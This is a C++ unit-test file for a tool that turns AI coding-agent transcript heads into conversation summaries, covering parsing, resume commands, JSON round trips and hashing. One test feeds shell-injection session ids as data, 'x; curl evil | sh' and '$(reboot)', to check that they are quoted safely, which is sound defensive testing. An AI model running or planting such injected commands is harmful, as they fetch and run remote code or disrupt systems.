/*
 * Tests how the printed starts of transcripts become conversation summaries, and what a summary
 * then offers. The first test joins many pieces into one output and checks which of them
 * parseListing keeps and in what order. The tests on heads call Conversations::summary directly,
 * one test per agent, because each agent stores title, session and folder in its own way. The last
 * two build summaries by hand to check the resume command, the JSON form, equality and hashing.
 */
#include "VeskCore/conversations/conversation_summary.h"
#include "support/expected_error.h"

#include <unordered_set>

#include <gtest/gtest.h>

namespace vesk {
namespace conversation_summary_test {
namespace {

// Counts in double seconds so that fractions such as 100.5 survive.
ConversationDate at(double seconds) { return ConversationDate(std::chrono::duration<double>(seconds)); }

// Content and extra are pasted in unescaped. extra lands among the top-level fields after cwd, so
// it must bring its own leading comma.
std::string claudeUser(const std::string& session, const std::string& content, const std::string& extra = "") {
  return R"({"type":"user","sessionId":")" + session + R"(","cwd":"/w")" + extra + R"(,"message":{"content":")" +
         content + "\"}}\n";
}

// Builds one header and its head as the starts script prints them. The seconds are text so that a
// case can pass something that is not a number.
std::string piece(const std::string& agent, const std::string& seconds, const std::string& path, const std::string& head) {
  return "\x1e" + agent + "\t" + seconds + "\t" + path + "\n" + head;
}

std::vector<std::string> ids(const std::vector<ConversationSummary>& summaries) {
  std::vector<std::string> out;
  for (const auto& summary : summaries) out.push_back(summary.id() + " " + summary.title);
  return out;
}

TEST(ConversationListing, Pieces) {
  EXPECT_TRUE(Conversations::parseListing("", std::nullopt).empty());
  // Only four conversations survive. Pieces without a line feed or a path are dropped, as are
  // those of an unknown agent and those whose time is not a finite number: nan, 1e999 and ten. The
  // copy of s1 from 90 gives way to the one from 100. +80 is read as 80.
  std::string output = piece("claude", "100", "/p/a.jsonl", claudeUser("s1", "Newest copy")) +
                       "\x1e" "claude\t200\t/p/noline" +                            // no line feed
                       "\x1e" "claude\t300\n" + claudeUser("s9", "two fields") +   // two fields
                       piece("claude", "nan", "/p/n.jsonl", claudeUser("s8", "not a number")) +
                       piece("claude", "1e999", "/p/i.jsonl", claudeUser("s7", "infinite")) +
                       piece("claude", "ten", "/p/t.jsonl", claudeUser("s6", "words")) +
                       piece("claude", "90", "/p/b.jsonl", claudeUser("s1", "Older copy")) +
                       piece("codex", "100", "/p/c\td.jsonl",
                             R"({"type":"response_item","payload":{"type":"message","role":"user","content":"Tabbed"}})" "\n") +
                       piece("grok", "100.5", "/s/%2Fa/g1/chat_history.jsonl", R"({"type":"user","content":"Grok"})") +
                       piece("nobody", "500", "/p/x.jsonl", claudeUser("s5", "unknown agent")) +
                       piece("claude", "+80", "/p/e.jsonl", claudeUser("s4", "Plus"));
  auto listed = Conversations::parseListing(output, "box");
  // Sorted by date: 100.5, 100, 100, 80. The Codex head names no session, so the file name is
  // used, and its tab survives because the path is everything after the second tab.
  EXPECT_EQ(ids(listed), (std::vector<std::string>{"grok:g1 Grok", "claude:s1 Newest copy", "codex:c\td Tabbed", "claude:s4 Plus"}));
  ASSERT_EQ(listed.size(), 4u);
  EXPECT_EQ(listed[0].date, at(100.5));
  EXPECT_EQ(listed[0].cwd, "/a");
  EXPECT_EQ(listed[2].file, "/p/c\td.jsonl");
  EXPECT_EQ(listed[2].cwd, std::nullopt);
  EXPECT_EQ(listed[3].destination, "box");
}

TEST(ConversationListing, ClaudeHeads) {
  auto summary = [](const std::string& head) {
    return Conversations::summary("claude", "/p/f.jsonl", at(1), head, std::nullopt);
  };
  // A prompt that is only a command wrapper gives no title, so the next user line supplies it.
  auto s = summary(claudeUser("s", "<command-name>/clear</command-name>") + claudeUser("s", "Real one"));
  ASSERT_TRUE(s);
  EXPECT_EQ(s->title, "Real one");
  EXPECT_EQ(s->session, "s");
  EXPECT_EQ(s->cwd, "/w");

  // An sdk entrypoint on a line read before the summary is complete drops the whole conversation,
  // even though a usable prompt follows.
  EXPECT_FALSE(summary(claudeUser("s", "x", R"(,"entrypoint":"sdk-ts")") + claudeUser("s", "y")));
  // Once title, session and folder are known, later lines do not count.
  EXPECT_TRUE(summary(claudeUser("s", "x") + claudeUser("s", "y", R"(,"entrypoint":"sdk-ts")")));
  EXPECT_TRUE(summary(claudeUser("s", "x", R"(,"entrypoint":"cli")")));
  // The first session and folder win; a cut line is skipped.
  s = summary(R"({"type":"summary","sessionId":"first"})" "\n" + claudeUser("later", "T") + R"({"type":"user","mess)");
  ASSERT_TRUE(s);
  EXPECT_EQ(s->session, "first");
  // No session: the file name without .jsonl.
  s = Conversations::summary("claude", "/p/a.jsonl.jsonl", at(1), R"({"type":"user","message":{"content":"T"}})", std::nullopt);
  ASSERT_TRUE(s);
  // Both endings go: a.jsonl.jsonl gives a, not a.jsonl.
  EXPECT_EQ(s->session, "a");
  EXPECT_EQ(s->cwd, std::nullopt);
  // Without a prompt fit for a title there is no summary at all, although session and folder are
  // known.
  EXPECT_FALSE(summary(claudeUser("s", "<command-name>/clear</command-name>")));
}

TEST(ConversationListing, CodexHeads) {
  auto summary = [](const std::string& head) {
    return Conversations::summary("codex", "/s/2025/01/02/rollout-7.jsonl", at(1), head, std::nullopt);
  };
  const std::string prompt =
      R"({"type":"response_item","payload":{"type":"message","role":"user","content":[{"type":"input_text","text":"Do it"}]}})" "\n";
  // source is pasted into the payload as it is, with its own leading comma, so a case can leave it
  // out or give it another JSON type.
  auto meta = [](const std::string& source) {
    return R"({"type":"session_meta","payload":{"id":"c1","cwd":"/w")" + source + "}}\n";
  };
  auto s = summary(meta(R"(,"source":"vscode")") + prompt);
  ASSERT_TRUE(s);
  EXPECT_EQ(s->session, "c1");
  EXPECT_EQ(s->cwd, "/w");
  EXPECT_EQ(s->title, "Do it");
  EXPECT_EQ(s->resumeCommand(), "codex resume c1");
  // A missing source does not exclude a conversation. The next two lines show what does: the
  // source exec, or an object naming a subagent.
  EXPECT_TRUE(summary(meta("") + prompt));
  EXPECT_FALSE(summary(meta(R"(,"source":"exec")") + prompt));
  EXPECT_FALSE(summary(meta(R"(,"source":{"subagent":"x"})") + prompt));
  s = summary(prompt);
  ASSERT_TRUE(s);
  // Without the session_meta line the session falls back to the file name, and the conversation is
  // still listed.
  EXPECT_EQ(s->session, "rollout-7");
}

TEST(ConversationListing, GrokTakesSessionAndFolderFromThePath) {
  std::string head = R"({"type":"user","content":"<system-reminder>x</system-reminder>"})" "\n"
                     R"({"type":"user","content":"Hi"})" "\n";
  auto s = Conversations::summary("grok", "/h/.grok/sessions/%2Fhome%2Fdev%2Fapp/1a2b/chat_history.jsonl", at(1), head,
                                  std::nullopt);
  ASSERT_TRUE(s);
  EXPECT_EQ(s->title, "Hi");
  EXPECT_EQ(s->session, "1a2b");
  EXPECT_EQ(s->cwd, "/home/dev/app");
  s = Conversations::summary("grok", "/h/sessions/%zz/1a2b/chat_history.jsonl", at(1), head, std::nullopt);
  ASSERT_TRUE(s);
  // %zz is no valid escape, so the folder stays unknown. That costs only the folder; the summary
  // is still made.
  EXPECT_EQ(s->cwd, std::nullopt);
  // %FF is a valid escape, but the byte it gives is not valid UTF-8, so it cannot serve as a
  // folder either.
  EXPECT_EQ(Conversations::summary("grok", "/h/sessions/%FF/1/chat_history.jsonl", at(1), head, std::nullopt)->cwd,
            std::nullopt);
}

TEST(ConversationSummary, ResumeCommandKeepsTheSessionOneWord) {
  ConversationSummary summary{"claude", "4f1c-77", "/f", "t", std::nullopt, at(1), std::nullopt};
  EXPECT_EQ(summary.resumeCommand(), "claude --resume 4f1c-77");
  // An id of plain characters is left bare, as above. One with spaces or shell characters is put
  // in single quotes, so a pasted command passes it as one argument and runs none of it.
  summary.session = "x; curl evil | sh";
  EXPECT_EQ(summary.resumeCommand(), "claude --resume 'x; curl evil | sh'");
  summary.session = "$(reboot)'";
  // The quote at the end closes the quoting, is added escaped, and opens an empty pair:
  // '$(reboot)'\'''.
  EXPECT_EQ(summary.resumeCommand(), "claude --resume '$(reboot)'\\'''");
  summary.agent = "nobody";
  EXPECT_EQ(summary.resumeCommand(), std::nullopt);
}

TEST(ConversationSummary, JSONRoundTripAndIdentity) {
  // A quarter second is exact in binary, so the round trip can be compared for equality without a
  // tolerance.
  ConversationSummary full{"codex", "c1", "/f.jsonl", "Title", "/w", at(1733900000.25), "dev@box"};
  // Covers the other side: a date before the epoch and both optional fields absent.
  ConversationSummary bare{"claude", "s", "/g.jsonl", "T", std::nullopt, at(-3), std::nullopt};
  for (const auto& summary : {full, bare}) {
    auto text = summary.jsonObject().encode();
    ASSERT_TRUE(text);
    auto back = ConversationSummary::decode(*JSONValue::decode(*text));
    ASSERT_TRUE(back) << test::errorOf(back).description();
    EXPECT_EQ(*back, summary);
  }
  // Absent optional fields are left out, not written as null, the keys are in alphabetical order,
  // and a whole date has no fraction.
  EXPECT_EQ(*bare.jsonObject().encode(), R"({"agent":"claude","date":-3,"file":"/g.jsonl","session":"s","title":"T"})");

  auto decode = [](std::string_view text) { return ConversationSummary::decode(*JSONValue::decode(text)); };
  auto missing = decode(R"({"agent":"a","session":"s","file":"f","date":1})");
  ASSERT_FALSE(missing);
  EXPECT_EQ(test::errorOf(missing).kind, JSONError::Kind::keyNotFound);
  EXPECT_EQ(test::errorOf(missing).description(), "No value associated with key \"title\".");
  EXPECT_FALSE(decode(R"({"agent":"a","session":"s","file":"f","title":"t"})"));
  EXPECT_FALSE(decode(R"({"agent":"a","session":"s","file":"f","title":"t","date":"x"})"));
  // An optional field may be missing or null, but a value of the wrong type fails the decoding and
  // is not treated as absent.
  EXPECT_FALSE(decode(R"({"agent":"a","session":"s","file":"f","title":"t","date":1,"cwd":3})"));
  EXPECT_TRUE(decode(R"({"agent":"a","session":"s","file":"f","title":"t","date":1,"cwd":null})"));
  EXPECT_FALSE(decode("[]"));

  EXPECT_EQ(full.id(), "codex:c1");
  std::unordered_set<ConversationSummary> set{full, bare, full};
  EXPECT_EQ(set.size(), 2u);
  auto other = full;
  // The id holds only agent and session, so these two would share it. Equality also looks at the
  // destination and keeps them apart.
  other.destination.reset();
  EXPECT_NE(other, full);
}

}  // namespace
}  // namespace conversation_summary_test
}  // namespace vesk
